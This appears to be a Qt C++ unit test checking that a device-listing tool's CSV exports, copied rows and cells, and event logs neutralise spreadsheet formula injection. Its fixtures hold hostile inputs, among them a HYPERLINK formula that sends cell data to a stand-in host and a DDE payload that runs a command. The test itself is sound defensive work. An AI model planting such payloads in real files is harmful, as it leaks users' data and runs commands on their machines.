// SPDX-License-Identifier: MIT
#include "core/format/csvformat.h"
#include "core/list/devicecolumns.h"
#include "core/list/devicetracker.h"
#include "core/output/deviceexport.h"
#include "core/output/deviceoutput.h"
#include "core/output/watchlog.h"
#include "csvrecords.h"
#include "devicerecords.h"

#include <QtTest>

using DeviceRecords::device;
using DeviceRecords::found;

namespace {

// Everything the tool writes that a spreadsheet may paste or open.
enum class Writer { CsvExport, CsvWithInterface, CopyRow, CopyCell, EventLogText, EventLogCsv };

struct Written
{
    QList<QStringList> lines;
    int cellsPerLine = 0;
};

QList<QStringList> tabSeparatedLines(const QString &text)
{
    QStringList lines = text.split(QLatin1Char('\n'));
    if (!lines.isEmpty() && lines.constLast().isEmpty())
        lines.removeLast();
    QList<QStringList> cells;
    for (const QString &line : std::as_const(lines))
        cells << line.split(QLatin1Char('\t'));
    return cells;
}

// What writer makes of one device whose name is value, as a spreadsheet
// splits it into lines and cells.
Written write(Writer writer, const QString &value)
{
    DEVICEINFO d = device(QStringLiteral("AA:01"), QStringLiteral("10.0.0.5"));
    d.alias = value;
    const FoundDevice f = found(d);
    WatchLog log;
    log.add(1000, { DeviceTracker::Event { DeviceChange::New, f, FoundDevice() } });
    const int columns = DeviceColumns::Count;
    switch (writer) {
    case Writer::CsvExport:
        return { csvRecords(CsvFormat::text({ d })), columns };
    case Writer::CsvWithInterface:
        return { csvRecords(CsvFormat::write({ f }, true)), columns + 1 };
    case Writer::CopyRow:
        return { tabSeparatedLines(DeviceExport::tabSeparatedText({ d }, true)), columns };
    case Writer::CopyCell:
        return { { { DeviceExport::pastedCell(DeviceColumns::text(d, DeviceColumns::Name)) } }, 1 };
    case Writer::EventLogText:
        return { tabSeparatedLines(QString::fromUtf8(log.text())), 7 };
    case Writer::EventLogCsv:
        return { csvRecords(log.csv()), int(WatchLog::csvTitles().size()) };
    }
    return {};
}

// -?[0-9]+(\.[0-9]+)?: what a spreadsheet takes as a number, never run.
bool isPlainNumber(const QString &cell)
{
    static const QRegularExpression number(QStringLiteral("^-?[0-9]+(\\.[0-9]+)?$"));
    return number.match(cell).hasMatch();
}

} // namespace

// Every writer a spreadsheet may open or paste, against cells that would
// run as formulas or break the line: each stays one cell that runs nothing.
class TestSpreadsheetGuard : public QObject
{
    Q_OBJECT

private slots:
    void noCellRunsOrBreaks_data();
    void noCellRunsOrBreaks();
};

void TestSpreadsheetGuard::noCellRunsOrBreaks_data()
{
    QTest::addColumn<int>("writer");
    QTest::addColumn<QString>("value");
    const QPair<const char *, Writer> writers[] = {
        { "CSV export", Writer::CsvExport },
        { "CSV with interfaces", Writer::CsvWithInterface },
        { "Copy row", Writer::CopyRow },
        { "Copy cell", Writer::CopyCell },
        { "event log text", Writer::EventLogText },
        { "event log CSV", Writer::EventLogCsv },
    };
    const QPair<const char *, QString> cells[] = {
        { "a link", QStringLiteral("=HYPERLINK(\"http://e.vil/?\"&A1,\"Update\")") },
        { "a command", QStringLiteral("+cmd|' /C calc'!A0") },
        { "a sum", QStringLiteral("-2+3") },
        { "a function", QStringLiteral("@SUM(1,2)") },
        { "a tab first", QStringLiteral("\t=1+1") },
        { "a carriage return first", QStringLiteral("\r=1+1") },
        { "a second line that is a formula", QStringLiteral("lobby\n=1+1") },
        { "a formula after a line break", QStringLiteral("=1\r\n=2") },
        { "behind an apostrophe", QStringLiteral("'=1+1") },
        { "a negative number", QStringLiteral("-5") },
    };
    for (const auto &writer : writers) {
        for (const auto &cell : cells)
            QTest::addRow("%s, %s", writer.first, cell.first) << int(writer.second) << cell.second;
    }
}

void TestSpreadsheetGuard::noCellRunsOrBreaks()
{
    QFETCH(int, writer);
    QFETCH(QString, value);
    const Written written = write(Writer(writer), value);
    // The header (where there is one) and the device's line, nothing forged.
    const int expectedLines =
        Writer(writer) == Writer::CopyCell || Writer(writer) == Writer::EventLogText ? 1 : 2;
    QCOMPARE(written.lines.size(), expectedLines);
    bool valueSeen = false;
    for (const QStringList &line : written.lines) {
        QVERIFY2(line.size() <= written.cellsPerLine, qPrintable(line.join(QLatin1Char('|'))));
        for (const QString &cell : line) {
            const bool runs = !cell.isEmpty() && QStringLiteral("=+-@\t\r").contains(cell.at(0))
                && !isPlainNumber(cell);
            QVERIFY2(!runs, qPrintable(cell));
            valueSeen = valueSeen
                || DeviceExport::plainText(cell).contains(value.right(3).trimmed());
        }
    }
    QVERIFY2(valueSeen, qPrintable(value));
    // A number stays a number.
    if (isPlainNumber(value))
        QVERIFY(written.lines.constLast().contains(value));
}

QTEST_GUILESS_MAIN(TestSpreadsheetGuard)
#include "tst_spreadsheetguard.moc"
